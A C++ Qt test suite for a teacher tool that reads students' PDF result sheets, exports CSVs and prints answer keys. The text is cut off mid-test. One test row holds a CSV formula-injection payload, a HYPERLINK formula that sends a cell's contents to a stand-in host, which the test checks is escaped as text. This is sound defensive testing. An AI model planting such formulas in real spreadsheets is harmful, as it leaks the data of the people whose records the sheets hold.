// The teacher's side: a folder of sheets made by the course's writer read
// into the class table and its summary, the spreadsheet read back by a CSV
// parser, the report and the key on paper, the key against the practice page
// itself, writing whole or not at all, and the command line's work and exit
// statuses.
#include "answersets.h"
#include "classlist.h"
#include "course.h"
#include "documents.h"
#include "look.h"
#include "page.h"
#include "pages/pages.h"
#include "practicepage.h"
#include "printmodule.h"
#include "resultsheetwriter.h"
#include "teacherwindow.h"

#include <QAbstractButton>
#include <QApplication>
#include <QJsonArray>
#include <QJsonDocument>
#include <QLabel>
#include <QMimeData>
#include <QPainter>
#include <QPdfWriter>
#include <QPluginLoader>
#include <QProcess>
#include <QTableWidget>
#include <QtTest>

#include <csignal>
#include <sys/resource.h>
#include <unistd.h>

using namespace Capacitores;
using namespace Capacitores::Exercise;
using namespace Capacitores::Testing;
using namespace Capacitores::Teacher;

namespace {

// A sheet written by the course: `right` questions right from the first on,
// the rest wrong, question `skipped` left unanswered.
QByteArray sheet(const QString &name, const QString &group, int right, int skipped = 0,
                 const QString &version = courseVersion())
{
    // A skipped question is never recorded, so skipping one at or below `right` costs a right
    // answer: `right` 9 with question 3 skipped gives 8, while 14 with question 20 skipped stays
    // 14. `right` also serves as the minute of the sheet's time, so a sheet of 14 is dated 10:14,
    // and it must stay below 60.
    AnswerBook book(courseKinds);
    for (int q = 1; q <= questionCount; ++q) {
        if (q != skipped)
            book.record(q, q <= right ? Verdict::Right : Verdict::Wrong, q % 2,
                        QStringLiteral("%1 uC").arg(q));
    }
    // These three numbers come back as the cells after the twenty answers; classTable() looks for
    // 77, 4 and 3 there.
    book.notePractice(77, 4, 3);
    return SheetWriter::pdf(
        makeSheet(book, {name, group, QDateTime(QDate(2026, 3, 9), QTime(10, right)), version}));
}

// Must return void, since QVERIFY and QCOMPARE leave the function with a bare return. A failure
// here marks the running test as failed but ends only this helper; the caller goes on.
void put(const QString &path, const QByteArray &bytes)
{
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly));
    QCOMPARE(file.write(bytes), bytes.size());
}

// A class handed in: five good sheets (one in a subfolder), one altered,
// one of the former version, one not a PDF, one of another course version,
// two bearing the same name.
struct HandedIn {
    // Removes the folder when the struct goes, so a HandedIn has to outlive whatever still reads
    // its files, as in window(), which drops the same folder a second time.
    QTemporaryDir dir;
    HandedIn()
    {
        put(dir.filePath(QStringLiteral("ana.pdf")),
            sheet(QStringLiteral("Ana Souza"), QStringLiteral("1º A"), 20));
        // The name holds the separator and quotation marks, which the CSV has to quote. Question
        // 20 is beyond the 14 right ones, so the sheet has 14 right, 5 wrong and 1 unanswered.
        put(dir.filePath(QStringLiteral("bruno.pdf")),
            sheet(QStringLiteral("Bruno; \"Bê\" Lima"), QStringLiteral("1º A"), 14, 20));
        // Counts 8, not 9, as question 3 is left out. The class is empty, yet the sheet is still a
        // good one.
        put(dir.filePath(QStringLiteral("caio.pdf")),
            sheet(QStringLiteral("Caio Conceição"), QStringLiteral(""), 9, 3));
        put(dir.filePath(QStringLiteral("duda.pdf")),
            sheet(QStringLiteral("Duda"), QStringLiteral("1º B"), 10));
        QDir(dir.path()).mkdir(QStringLiteral("e-mail"));
        // Found only if the search goes into subfolders and takes the ending in capitals too.
        put(dir.filePath(QStringLiteral("e-mail/edu.PDF")),
            sheet(QStringLiteral("Édu Araújo"), QStringLiteral("1º A"), 17));
        // Turns the wrong answers into right ones in the finished PDF's bytes and leaves its check
        // code as it was. This relies on the record standing in the PDF as plain text: were
        // nothing replaced, the sheet would read as good and the comparison with expectedReasons
        // would fail.
        QByteArray altered = sheet(QStringLiteral("Fábio"), QStringLiteral("1º A"), 8);
        altered.replace("<cap:resultado>errada</cap:resultado>",
                        "<cap:resultado>certa</cap:resultado>");
        put(dir.filePath(QStringLiteral("fabio.pdf")), altered);
        // A real PDF with a title like a result sheet's but none of the course's data in it. The
        // inner block matters: the painter and then the writer must be gone before the bytes are
        // stored, since the PDF is completed only when painting ends.
        QByteArray former;
        QBuffer buffer(&former);
        buffer.open(QIODevice::WriteOnly);
        {
            QPdfWriter writer(&buffer);
            writer.setTitle(QStringLiteral("CAPACITORES — Folha de resultado — Gil"));
            QPainter painter(&writer);
            painter.drawText(10, 10, QStringLiteral("Gil"));
        }
        put(dir.filePath(QStringLiteral("gil.pdf")), former);
        // Has the ending of a PDF and the content of a text file, so it is picked up by the search
        // and must be refused on reading.
        put(dir.filePath(QStringLiteral("notas.pdf")), "Nome;Acertos\n");
        // Sound apart from its version: its check code was made by the course's own writer, so the
        // version is the one reason to flag it.
        put(dir.filePath(QStringLiteral("igor.pdf")),
            sheet(QStringLiteral("Igor"), QStringLiteral("1º A"), 12, 0, QStringLiteral("0.9.0")));
        put(dir.filePath(QStringLiteral("julia.pdf")),
            sheet(QStringLiteral("Júlia"), QStringLiteral("1º B"), 15));
        // Differs from the other Júlia in case and in a trailing space, and must still count as
        // the same name. Both sheets are then flagged, not just the later one.
        put(dir.filePath(QStringLiteral("julia de novo.pdf")),
            sheet(QStringLiteral("júlia "), QStringLiteral("1º B"), 16));
        // Not a PDF by name: a folder is searched for PDFs only.
        put(dir.filePath(QStringLiteral("leia-me.txt")), "olá");
    }
    // Reads the folder in the test's own thread, in the steps a caller needs: find the files, read
    // each one, then add them in one batch. A flagged sheet stays in the list with its reason.
    ClassList read() const
    {
        ClassList list;
        std::vector<ClassSheet> sheets;
        for (const QString &file : sheetFiles({dir.path()}))
            sheets.push_back(readClassSheet(file));
        list.add(std::move(sheets));
        return list;
    }
};

// File name → reason shown ("" for a counted sheet).
QMap<QString, QString> reasons(const ClassList &list)
{
    // Keyed by the bare file name, so edu.PDF appears without its subfolder, and the order of the
    // list plays no part in the comparison. Two files of one name in different folders would share
    // an entry.
    QMap<QString, QString> out;
    for (const ClassSheet &s : list.sheets())
        out.insert(QFileInfo(s.file).fileName(), s.problem);
    return out;
}

// Five counted sheets and six flagged ones. window() also takes its expected number of rows from
// the size of this map, so a file added to HandedIn needs an entry here.
const QMap<QString, QString> expectedReasons{
    {QStringLiteral("ana.pdf"), QString()},
    {QStringLiteral("bruno.pdf"), QString()},
    {QStringLiteral("caio.pdf"), QString()},
    {QStringLiteral("duda.pdf"), QString()},
    {QStringLiteral("edu.PDF"), QString()},
    {QStringLiteral("fabio.pdf"),
     QStringLiteral("folha alterada: o código de conferência não confere")},
    {QStringLiteral("gil.pdf"), QStringLiteral("folha sem dados (versão anterior)")},
    {QStringLiteral("notas.pdf"), QStringLiteral("não é uma folha de resultado (não é PDF)")},
    {QStringLiteral("igor.pdf"), QStringLiteral("outra versão do curso (0.9.0)")},
    {QStringLiteral("julia.pdf"), QStringLiteral("o mesmo nome em mais de uma folha")},
    {QStringLiteral("julia de novo.pdf"), QStringLiteral("o mesmo nome em mais de uma folha")},
};

// Rows of a CSV file as Python's csv module reads them, set for ";".
QList<QStringList> parsedCsv(const QString &path, QString *error)
{
    // The utf-8-sig encoding drops the byte order mark, which would otherwise stick to the first
    // title, and newline='' keeps a carriage return inside a field as it is. The rows travel back
    // as JSON, so separators and line breaks within a cell cannot be mistaken for those between
    // cells.
    QProcess python;
    python.start(QStringLiteral("python3"),
                 {QStringLiteral("-c"),
                  QStringLiteral("import csv, json, sys\n"
                                 "with open(sys.argv[1], encoding='utf-8-sig', newline='') as f:\n"
                                 "    print(json.dumps(list(csv.reader(f, delimiter=';'))))\n"),
                  path});
    // A python3 that does not start also ends here, with no text in `error`. Callers recognise
    // failure by the missing rows.
    if (!python.waitForFinished(30000) || python.exitCode() != 0) {
        *error = QString::fromUtf8(python.readAllStandardError());
        return {};
    }
    QList<QStringList> rows;
    for (const QJsonValue &row : QJsonDocument::fromJson(python.readAllStandardOutput()).array())
        rows << row.toVariant().toStringList();
    return rows;
}

// Gives the text of the PDF as poppler lays it out, or an empty string if pdftotext fails. Callers
// simplify() the result, because the layout is kept with runs of spaces and line breaks that would
// split a phrase.
QString pdfText(const QByteArray &pdf)
{
    QTemporaryDir dir;
    put(dir.filePath(QStringLiteral("x.pdf")), pdf);
    QProcess poppler;
    poppler.start(
        QStringLiteral("pdftotext"),
        {QStringLiteral("-layout"), dir.filePath(QStringLiteral("x.pdf")), QStringLiteral("-")});
    if (!poppler.waitForFinished(30000) || poppler.exitCode() != 0)
        return {};
    return QString::fromUtf8(poppler.readAllStandardOutput());
}

// Gives -1 if pdfinfo does not finish, and 0 if its output has no page count, since an empty
// capture converts to 0. A caller must therefore ask for at least 1.
int pdfPages(const QByteArray &pdf)
{
    QTemporaryDir dir;
    put(dir.filePath(QStringLiteral("x.pdf")), pdf);
    QProcess poppler;
    poppler.start(QStringLiteral("pdfinfo"), {dir.filePath(QStringLiteral("x.pdf"))});
    if (!poppler.waitForFinished(30000))
        return -1;
    const QString info = QString::fromUtf8(poppler.readAllStandardOutput());
    return QRegularExpression(QStringLiteral("Pages:\\s+(\\d+)")).match(info).captured(1).toInt();
}

// Looks the tool up on the PATH, so a test can be skipped, rather than fail, on a machine without
// it.
bool has(const char *tool)
{
    return !QStandardPaths::findExecutable(QLatin1String(tool)).isEmpty();
}

} // namespace

// QTest runs the private slots as tests in the order declared; a slot ending in _data fills the
// table of rows for the test of the same name. Tests that need sheets make their own folder, so
// none relies on files left by another.
class TestTeacher : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    // Runs once, before the first test, so that the pages and windows built later have the
    // course's look.
    void initTestCase() { Look::apply(*qApp); }

    void classTable()
    {
        const HandedIn handedIn;
        const ClassList list = handedIn.read();
        QCOMPARE(reasons(list), expectedReasons);
        const Summary s = list.summary();
        QCOMPARE(s.sheets, 5);
        QCOMPARE(s.flagged, 6);
        // 20, 14, 8 (question 3 left), 10, 17
        QCOMPARE(s.mean, 13.8);
        // In order the totals are 8, 10, 14, 17 and 20, with 14 in the middle. The six flagged
        // sheets must not count: Igor's 12 or the two Júlias' 15 and 16 would shift both figures.
        QCOMPARE(s.median, 14.0);
        // One total below 10, three from 10 to 17 (10, 14 and 17) and one of 18 or more.
        QCOMPARE(s.perBand, (std::vector<int>{1, 3, 1}));
        // Questions 18 to 20 right on Ana's sheet only: the least right
        // first, ties in question order.
        QCOMPARE(s.questions.front().text, QStringLiteral("Questão 18: 1 de 5 certas"));
        QCOMPARE(s.questions[2].text, QStringLiteral("Questão 20: 1 de 5 certas"));
        // Question 3 is right on four sheets, since Caio left it. Questions 1, 2 and 4 to 9 are
        // right on all five, so the last entry has 5.
        QCOMPARE(s.questions.back().right, 5);
        for (size_t i = 1; i < s.questions.size(); ++i)
            QVERIFY(s.questions[i - 1].right <= s.questions[i].right);
        QCOMPARE(s.lines().value(1), QStringLiteral("Acertos: média 13,8, mediana 14 (de 20)"));

        // A good sheet's row.
        const auto bruno =
            std::find_if(list.sheets().begin(), list.sheets().end(),
                         [](const ClassSheet &c) { return c.file.endsWith(u"bruno.pdf"); });
        // The cells run in the order of columnTitles(): six about the student and the result,
        // twenty for the answers, three for the practice, then the file name and the reason. 14
        // right of 20 gives the mark 7,0.
        const QStringList cells = list.cells(*bruno);
        QCOMPARE(
            cells.mid(0, 6),
            (QStringList{QStringLiteral("Bruno; \"Bê\" Lima"), QStringLiteral("1º A"),
                         QStringLiteral("09/03/2026 10:14"), QStringLiteral("14"),
                         QStringLiteral("7,0"), QStringLiteral("10 A 17 QUESTÕES CERTAS: BOM")}));
        // Question q stands in cell 6 + q - 1. The three checked are question 1, right; question
        // 15, the first wrong one; and question 20, left unanswered, which has a sign of its own.
        QCOMPARE(cells[6], QStringLiteral("✓"));
        QCOMPARE(cells[6 + 14], QStringLiteral("✗"));
        QCOMPARE(cells[6 + 19], QStringLiteral("–"));
        // 26 is the six leading cells plus the twenty answers. The last cell, the reason, is empty
        // for a counted sheet.
        QCOMPARE(cells.mid(26),
                 (QStringList{QStringLiteral("77"), QStringLiteral("4"), QStringLiteral("3"),
                              QStringLiteral("bruno.pdf"), QString()}));
        QCOMPARE(cells.size(), columnTitles().size());

        // Reading again the same folder changes nothing; an empty list is
        // summed up as nothing.
        ClassList again = list;
        // The folder is named twice in one call and its files are in the list already, so both
        // kinds of repetition are tried. A file taken in again would also bear a repeated name and
        // cost a good sheet its place in the summary.
        std::vector<ClassSheet> sheets;
        for (const QString &file : sheetFiles({handedIn.dir.path(), handedIn.dir.path()}))
            sheets.push_back(readClassSheet(file));
        again.add(std::move(sheets));
        QCOMPARE(again.sheets().size(), list.sheets().size());
        QCOMPARE(ClassList().summary().sheets, 0);
    }

    void csvReadBack()
    {
        if (!has("python3"))
            QSKIP("python3 is not installed");
        const HandedIn handedIn;
        const ClassList list = handedIn.read();
        const QByteArray csv = list.csv();
        // The UTF-8 byte order mark, by which spreadsheet programs tell the encoding and show
        // accented names properly.
        QVERIFY(csv.startsWith("\xEF\xBB\xBF"));
        // A field holding the separator or a quotation mark is wrapped in quotation marks, and
        // those inside it are doubled.
        QVERIFY(csv.contains("\"Bruno; \"\"Bê\"\" Lima\""));
        QTemporaryDir dir;
        const QString path = dir.filePath(QStringLiteral("turma.csv"));
        put(path, csv);
        QString error;
        const QList<QStringList> rows = parsedCsv(path, &error);
        QVERIFY2(!rows.isEmpty(), qPrintable(error));
        // The titles take the first row, so sheet i is found in row i + 1. The cells can be
        // compared unchanged because none of these names, classes or files starts with a sign that
        // would earn an apostrophe.
        QCOMPARE(rows.size(), qsizetype(list.sheets().size()) + 1);
        QCOMPARE(rows[0], columnTitles());
        for (size_t i = 0; i < list.sheets().size(); ++i)
            QCOMPARE(rows[qsizetype(i) + 1], list.cells(list.sheets()[i]));
        // Every file handed in is a row, flagged ones with their reason.
        QMap<QString, QString> fromCsv;
        // The file name is the last cell but one and the reason the last, counted from the end so
        // that the answers before them do not matter.
        for (const QStringList &row : rows.mid(1))
            fromCsv.insert(row.value(row.size() - 2), row.last());
        QCOMPARE(fromCsv, expectedReasons);
    }

    // What a student typed, or named a file, that a spreadsheet program
    // would run as a formula stays text: an apostrophe before it. The
    // counts stay numbers.
    void csvReadBackKeepsFormulasText_data()
    {
        QTest::addColumn<QString>("name");
        QTest::addColumn<QString>("group");
        QTest::addColumn<QString>("file");
        QTest::addColumn<QStringList>("cells"); // Nome, Turma, Acertos, Arquivo as read back
        // clang-format off
        QTest::newRow("a formula for a name")
            << "=HYPERLINK(\"http://x.example/?\"&A1;\"nota\")" << "1º A" << "a.pdf"
            << QStringList{"'=HYPERLINK(\"http://x.example/?\"&A1;\"nota\")", "1º A", "12", "a.pdf"};
        // Even a class of "-1", which could pass for a number, is kept as text, because a student
        // typed it.
        QTest::newRow("plus, minus and at") << "+55 21" << "-1" << "@soma.pdf"
            << QStringList{"'+55 21", "'-1", "12", "'@soma.pdf"};
        // A sheet's record keeps no tab or line break in a name; a file's
        // name may hold them.
        QTest::newRow("a tab before a file's name") << "Ana" << "1º B" << "\tb.pdf"
            << QStringList{"Ana", "1º B", "12", "'\tb.pdf"};
        // Needs the field to be quoted as well, as a bare carriage return would end the row.
        QTest::newRow("a carriage return before a file's name") << "Ana" << "1º B" << "\rb.pdf"
            << QStringList{"Ana", "1º B", "12", "'\rb.pdf"};
        QTest::newRow("a sign inside is plain text") << "Ana=Bia" << "1º-A" << "c-d.pdf"
            << QStringList{"Ana=Bia", "1º-A", "12", "c-d.pdf"};
        // Text that starts with an apostrophe gets no second one, since the sign behind it is no
        // longer the first character.
        QTest::newRow("an apostrophe already") << "'=1" << "'A" << "e.pdf"
            << QStringList{"'=1", "'A", "12", "e.pdf"};
        // clang-format on
    }
    void csvReadBackKeepsFormulasText()
    {
        QFETCH(QString, name);
        QFETCH(QString, group);
        QFETCH(QString, file);
        QFETCH(QStringList, cells);
        if (!has("python3"))
            QSKIP("python3 is not installed");
        QTemporaryDir dir;
        put(dir.filePath(file), sheet(name, group, 12));
        ClassList list;
        // Here the list is built from a single file, without the folder search, so the test turns
        // on the cells alone. The CSV is written into the same folder afterwards and is never read
        // as a sheet.
        list.add({readClassSheet(dir.filePath(file))});
        // The window's table shows what was typed, as it was typed.
        QCOMPARE(list.cells(list.sheets().front()).mid(0, 2), (QStringList{name, group}));
        const QString path = dir.filePath(QStringLiteral("turma.csv"));
        put(path, list.csv());
        QString error;
        const QList<QStringList> rows = parsedCsv(path, &error);
        QVERIFY2(rows.size() == 2, qPrintable(error));
        const QStringList row = rows[1];
        // Name, class, total and file name. The total of 12 must come back without an apostrophe,
        // or a spreadsheet could not add it up.
        QCOMPARE((QStringList{row.value(0), row.value(1), row.value(3), row.value(row.size() - 2)}),
                 cells);
    }

    void report()
    {
        if (!has("pdftotext") || !has("pdfinfo"))
            QSKIP("pdftotext is not installed (Debian: poppler-utils)");
        const HandedIn handedIn;
        // The date is handed in, so the printed "16/12/2026" does not depend on the day the test
        // runs.
        const QByteArray pdf = reportPdf(handedIn.read(), QDate(2026, 12, 16));
        QCOMPARE(pdfPages(pdf), 2);
        const QString text = pdfText(pdf).simplified();
        // Takes one thing from each part of the report: heading, questions, a counted sheet, a
        // flagged file and the numbering of both pages.
        for (const QString &said :
             {QStringLiteral("Turma: 1º A, 1º B"), QStringLiteral("Data: 16/12/2026"),
              QStringLiteral("Questão 20: 1 de 5 certas"), QStringLiteral("Caio Conceição"),
              QStringLiteral("notas.pdf"), QStringLiteral("página 1 de 2"),
              QStringLiteral("página 2 de 2")})
            QVERIFY2(text.contains(said),
                     qPrintable(said + QStringLiteral(" missing in:\n") + text));
    }

    // Covers both ends of what the command line accepts, series 1 to 9999 and 1 to 100 questions;
    // commandLine_data() tries the values just outside.
    void keyOnPaper_data()
    {
        QTest::addColumn<int>("series");
        QTest::addColumn<int>("count");
        QTest::newRow("série 1, one question") << 1 << 1;
        QTest::newRow("série 1234, 30") << 1234 << 30;
        QTest::newRow("série 9999, 100") << 9999 << 100;
    }
    void keyOnPaper()
    {
        if (!has("pdftotext"))
            QSKIP("pdftotext is not installed (Debian: poppler-utils)");
        QFETCH(int, series);
        QFETCH(int, count);
        const QString text = pdfText(keyPdf(series, count)).simplified();
        QVERIFY(text.contains(QStringLiteral("Gabarito da série %1").arg(series)));
        // Every result on paper, every page numbered.
        for (const KeyItem &item : keyItems(series, count))
            QVERIFY2(text.contains(item.result), qPrintable(item.result));
        const int pages = pdfPages(keyPdf(series, count));
        QVERIFY(pages >= 1);
        // arg() fills both places with the same number, so this looks for the last page, such as
        // "página 3 de 3". It fails if the total printed differs from the pages the PDF has.
        QVERIFY(text.contains(QStringLiteral("página %1 de %1").arg(pages)));
    }

    void keyMatchesThePracticePage()
    {
        // The practice page itself, on série 1: each question and, once
        // shown, its solution, as the key words them.
        Course course;
        course.show(Pages::practicePage);
        auto *page = qobject_cast<PracticePage *>(course.buildPage(Pages::practicePage));
        QVERIFY(page);
        // Goes back to the first question of the series, where keyItems() starts too; the two are
        // then walked in step.
        page->startSeries(1);
        // Joins the labels that have text with single spaces, so a sentence spread over several
        // labels compares with the key's one string. The labels are read at each call, so the text
        // is that after the latest click.
        const auto lines = [page](std::initializer_list<const char *> names) {
            QStringList out;
            for (const char *name : names)
                if (const QString line = page->control<QLabel>(name)->text(); !line.isEmpty())
                    out << line;
            return out.join(u' ');
        };
        const std::vector<KeyItem> key = keyItems(1, 12);
        for (const KeyItem &item : key) {
            QCOMPARE(lines({"Label2", "Label3", "Label5"}), item.question);
            // Shows the solution, which must be on the page before its labels are compared.
            // BitBtn1 at the end of the loop brings the next question; without it the next key
            // item would meet the old one.
            QTest::mouseClick(page->control<QAbstractButton>("BitBtn4"), Qt::LeftButton);
            QCOMPARE(lines({"Label8", "Label9", "Label10"}), item.solution);
            // The key's short result is "Resposta: " and the answer. With that prefix cut off, the
            // answer must be what the full solution ends with.
            QVERIFY(item.solution.endsWith(item.result.mid(QStringLiteral("Resposta: ").size())));
            QTest::mouseClick(page->control<QAbstractButton>("BitBtn1"), Qt::LeftButton);
        }
    }

    void window()
    {
        const HandedIn handedIn;
        TeacherWindow teacher;
        teacher.show();
        // Set up before openPaths(), since the sheets are read in another thread and the test
        // learns that they are in the table only from this signal.
        QSignalSpy loaded(&teacher, &TeacherWindow::loaded);
        teacher.openPaths({handedIn.dir.path()});
        QVERIFY(loaded.wait(20000));
        auto *table = teacher.findChild<QTableWidget *>(QStringLiteral("ClassTable"));
        QCOMPARE(table->rowCount(), int(expectedReasons.size()));
        QStringList names;
        for (int r = 0; r < table->rowCount(); ++r)
            names << table->item(r, 0)->text();
        QVERIFY(names.contains(QStringLiteral("Édu Araújo")));
        auto *summary = teacher.findChild<QLabel *>(QStringLiteral("Summary"));
        QVERIFY(summary->text().contains(QStringLiteral("Folhas contadas: 5")));
        // Sorting by Acertos sorts as numbers: 9 before 10.
        table->sortItems(3, Qt::AscendingOrder);
        // Files without a total have an empty cell and are left out. Sorted as text, 10, 14, 17
        // and 20 would come before 8, so the check tells the two orders apart.
        QList<int> totals;
        for (int r = 0; r < table->rowCount(); ++r)
            if (!table->item(r, 3)->text().isEmpty())
                totals << table->item(r, 3)->text().toInt();
        QVERIFY(totals.contains(8) && totals.contains(20));
        QVERIFY(std::is_sorted(totals.begin(), totals.end()));
        // Dropping the same folder again adds nothing; dropping a file adds it.
        const auto drop = [&](const QString &path) {
            // Lives on the stack, which is enough because sendEvent() delivers at once and returns
            // when the window has handled the event. The drag must be accepted first, as in a real
            // drop, where a refused drag brings no drop.
            QMimeData data;
            data.setUrls({QUrl::fromLocalFile(path)});
            QDragEnterEvent enter(QPoint(10, 10), Qt::CopyAction, &data, Qt::LeftButton,
                                  Qt::NoModifier);
            QCoreApplication::sendEvent(&teacher, &enter);
            QVERIFY(enter.isAccepted());
            QDropEvent event(QPointF(10, 10), Qt::CopyAction, &data, Qt::LeftButton,
                             Qt::NoModifier);
            QCoreApplication::sendEvent(&teacher, &event);
            QVERIFY(event.isAccepted());
        };
        // The signal has to come even when the drop brings nothing new; otherwise the wait would
        // run out after 20 seconds.
        drop(handedIn.dir.path());
        QVERIFY(loaded.wait(20000));
        QCOMPARE(table->rowCount(), int(expectedReasons.size()));
        QTemporaryDir more;
        put(more.filePath(QStringLiteral("lia.pdf")),
            sheet(QStringLiteral("Lia"), QStringLiteral("1º B"), 19));
        drop(more.filePath(QStringLiteral("lia.pdf")));
        QVERIFY(loaded.wait(20000));
        QCOMPARE(table->rowCount(), int(expectedReasons.size()) + 1);
        // Lia's sheet is good and her name is new, so the counted sheets go from 5 to 6 and no
        // other sheet becomes flagged.
        QVERIFY(summary->text().contains(QStringLiteral("Folhas contadas: 6")));
    }

    void closedWhileReading()
    {
        // The window closed while its thread reads: the thread stops, and
        // nothing it read reaches the window gone.
        const HandedIn handedIn;
        // The wait grows from 0 to 4 milliseconds, so the window closes at different moments of
        // the reading. Nothing is compared: the test passes if the program survives.
        for (int i = 0; i < 5; ++i) {
            auto teacher = std::make_unique<TeacherWindow>();
            teacher->openPaths({handedIn.dir.path(), handedIn.dir.path()});
            QTest::qWait(i);
            teacher.reset();
            // Lets the event loop run after the window is gone, so that anything its thread had
            // still queued would arrive now and show up in this test.
            QTest::qWait(20);
        }
    }

    void printModule()
    {
        // The window prints through the course's printing module, which the
        // program does not link: it must load and offer the interface the
        // window asks for, and the program must not need the print library
        // to start.
        QPluginLoader module(QStringLiteral(CAPACITORES_PRINT_MODULE));
        // instance() loads the module and gives null if that fails; the cast gives null as well if
        // the module lacks the interface. Either way the check fails.
        QVERIFY2(qobject_cast<SheetPrinter *>(module.instance()), qPrintable(module.errorString()));
        // ldd lists the shared libraries the program needs at its start, including those its
        // libraries need in turn.
        QProcess ldd;
        ldd.start(QStringLiteral("ldd"), {QStringLiteral(CAPACITORES_PROGRAM)});
        if (!ldd.waitForFinished(30000) || ldd.exitCode() != 0)
            QSKIP("ldd cannot read the program");
        QVERIFY(!ldd.readAllStandardOutput().contains("PrintSupport"));
    }

    void writeWholeOrNothing_data()
    {
        // `where` is taken from a fresh temporary folder, and `problem` is a piece of the message
        // the teacher gets, so each cause must be told apart in words.
        QTest::addColumn<QString>("where");
        QTest::addColumn<QString>("problem");
        QTest::newRow("a folder that is not there") << "no/such/folder/turma.csv"
                                                    << "A pasta";
        QTest::newRow("a folder without permission") << "locked/turma.csv"
                                                     << "Não há permissão";
        QTest::newRow("a full disk")
            << "full/turma.csv"
            << "Não foi possível gravar a planilha inteira: o disco está cheio.";
    }
    void writeWholeOrNothing()
    {
        QFETCH(QString, where);
        QFETCH(QString, problem);
        if (where.startsWith(u"locked") && ::geteuid() == 0)
            QSKIP("root writes into any folder");
        QTemporaryDir dir;
        QDir(dir.path()).mkdir(QStringLiteral("locked"));
        // Reading and entering stay allowed, so the folder can still be listed at the end; only
        // creating files in it is refused.
        QFile::setPermissions(dir.filePath(QStringLiteral("locked")),
                              QFileDevice::ReadOwner | QFileDevice::ExeOwner);
        QDir(dir.path()).mkdir(QStringLiteral("full"));
        const QString path = dir.filePath(where);
        Written written;
        if (where.startsWith(u"full")) {
            // A file may grow no larger than 4 KiB while it is written.
            rlimit limit{};
            QCOMPARE(getrlimit(RLIMIT_FSIZE, &limit), 0);
            // Only the soft limit is lowered. The hard one keeps its value, since a process
            // without privileges could not raise it again to undo this.
            const rlimit small{4096, limit.rlim_max};
            // Going past the limit raises SIGXFSZ, which by default ends the process. Ignored, it
            // lets the write fail with an error that writeFile() can report.
            const auto handler = std::signal(SIGXFSZ, SIG_IGN);
            QCOMPARE(setrlimit(RLIMIT_FSIZE, &small), 0);
            written = writeFile(QByteArray(100'000, 'x'), path, spreadsheetDocument());
            // The limit holds for the whole process, the test's own log included, so it is lifted
            // before the results are checked and a failed check cannot leave it in force.
            setrlimit(RLIMIT_FSIZE, &limit);
            std::signal(SIGXFSZ, handler);
        } else {
            written = writeFile(QByteArray(1000, 'x'), path, spreadsheetDocument());
        }
        QVERIFY(!written.ok);
        // The listing that follows includes hidden files, in case a part was written under a
        // hidden name. For a folder that does not exist the listing is empty as well.
        QVERIFY2(written.problem.contains(problem), qPrintable(written.problem));
        // Nothing is left behind, not even a part of the file.
        QCOMPARE(QDir(QFileInfo(path).absolutePath()).entryList(QDir::Files | QDir::Hidden),
                 QStringList{});
    }

    // Status 0 means the file was written, 1 that it could not be, and 2 that the arguments were
    // refused. `written` names the one file expected in the output folder, or is empty when there
    // must be none.
    void commandLine_data()
    {
        QTest::addColumn<QStringList>("arguments");
        QTest::addColumn<int>("status");
        QTest::addColumn<QString>("written");
        // SHEETS and OUT stand for folders that do not exist yet when the rows are made;
        // commandLine() puts the real paths in their place.
        const QString sheets = QStringLiteral("SHEETS");
        // clang-format off
        QTest::newRow("csv") << QStringList{"--professor", "--csv", "OUT/t.csv", sheets} << 0 << "t.csv";
        QTest::newRow("csv, options after the folder")
            << QStringList{"--professor", sheets, "--csv", "OUT/t.csv"} << 0 << "t.csv";
        QTest::newRow("csv into no folder")
            << QStringList{"--professor", "--csv", "OUT/none/t.csv", sheets} << 1 << "";
        QTest::newRow("csv of nothing") << QStringList{"--professor", "--csv", "OUT/t.csv"} << 2 << "";
        QTest::newRow("key") << QStringList{"--professor", "--gabarito", "1234", "--pdf", "OUT/g.pdf"}
                             << 0 << "g.pdf";
        QTest::newRow("key of 100")
            << QStringList{"--professor", "--gabarito", "1", "--questoes", "100", "--pdf", "OUT/g.pdf"}
            << 0 << "g.pdf";
        QTest::newRow("key into no folder")
            << QStringList{"--professor", "--gabarito", "1", "--pdf", "OUT/none/g.pdf"} << 1 << "";
        QTest::newRow("série 0") << QStringList{"--professor", "--gabarito", "0", "--pdf", "OUT/g.pdf"} << 2 << "";
        QTest::newRow("série 10000")
            << QStringList{"--professor", "--gabarito", "10000", "--pdf", "OUT/g.pdf"} << 2 << "";
        QTest::newRow("série of letters")
            << QStringList{"--professor", "--gabarito", "abc", "--pdf", "OUT/g.pdf"} << 2 << "";
        QTest::newRow("101 questions")
            << QStringList{"--professor", "--gabarito", "1", "--questoes", "101", "--pdf", "OUT/g.pdf"} << 2 << "";
        QTest::newRow("key without --pdf") << QStringList{"--professor", "--gabarito", "1"} << 2 << "";
        QTest::newRow("--pdf alone") << QStringList{"--professor", "--pdf", "OUT/g.pdf"} << 2 << "";
        QTest::newRow("an unknown option") << QStringList{"--professor", "--bogus"} << 2 << "";
        QTest::newRow("--csv without a name") << QStringList{"--professor", "--csv"} << 2 << "";
        // Each half would be valid alone. Together they are refused before anything is written, so
        // neither t.csv nor g.pdf may appear.
        QTest::newRow("both at once")
            << QStringList{"--professor", "--csv", "OUT/t.csv", "--gabarito", "1", "--pdf", "OUT/g.pdf", sheets}
            << 2 << "";
        // clang-format on
    }
    void commandLine()
    {
        QFETCH(QStringList, arguments);
        QFETCH(int, status);
        QFETCH(QString, written);
        const HandedIn handedIn;
        QTemporaryDir out;
        for (QString &a : arguments)
            a.replace(QStringLiteral("SHEETS"), handedIn.dir.path())
                .replace(QStringLiteral("OUT"), out.path());
        QProcess program;
        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
        // The command line has to work where there is no screen, as over a remote shell. The
        // platform setting goes too, so that one made for the tests cannot help the program along.
        env.remove(QStringLiteral("DISPLAY"));
        env.remove(QStringLiteral("WAYLAND_DISPLAY"));
        env.remove(QStringLiteral("QT_QPA_PLATFORM"));
        program.setProcessEnvironment(env);
        program.start(QStringLiteral(CAPACITORES_PROGRAM), arguments);
        QVERIFY(program.waitForFinished(60000));
        const QString said = QString::fromLocal8Bit(program.readAllStandardError());
        QVERIFY2(program.exitCode() == status, qPrintable(said));
        if (status == 2)
            QVERIFY(said.contains(QStringLiteral("capacitores --help")));
        // Compares the whole listing, so a leftover file fails the test as much as a missing one.
        QStringList files = QDir(out.path()).entryList(QDir::Files);
        QCOMPARE(files, written.isEmpty() ? QStringList{} : QStringList{written});
        if (written == u"t.csv") {
            QFile csv(out.filePath(written));
